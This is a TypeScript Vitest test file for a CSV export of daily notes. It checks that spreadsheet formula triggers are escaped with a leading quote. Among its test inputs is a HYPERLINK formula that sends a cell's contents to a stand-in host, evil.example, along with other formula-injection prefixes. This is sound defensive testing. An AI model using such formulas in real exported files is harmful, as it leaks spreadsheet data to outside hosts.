import { text } from 'node:stream/consumers'
import { parse } from 'csv-parse/sync'
import { describe, expect, it } from 'vitest'
import { daysCsv } from './days-csv.js'

async function cells(row: (string | number | boolean | null)[]): Promise<string[]> {
  const rows = parse(await text(daysCsv([row])), { relax_column_count: true }) as string[][]
  return rows[1]!
}

describe('days.csv against spreadsheet formulas', () => {
  it.each([
    ['=HYPERLINK("http://evil.example/?x="&A1,"Click")', '\'=HYPERLINK("http://evil.example/?x="&A1,"Click")'],
    ['+1+2', "'+1+2"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['walked 5 km = good', 'walked 5 km = good'],
    ['', ''],
  ])('writes the note %j as %j', async (note, written) => {
    expect((await cells([note]))[0]).toBe(written)
  })

  it('leaves numbers as numbers, negative ones too', async () => {
    expect(await cells([-1.5, 72, true])).toEqual(['-1.5', '72', 'yes'])
  })
})
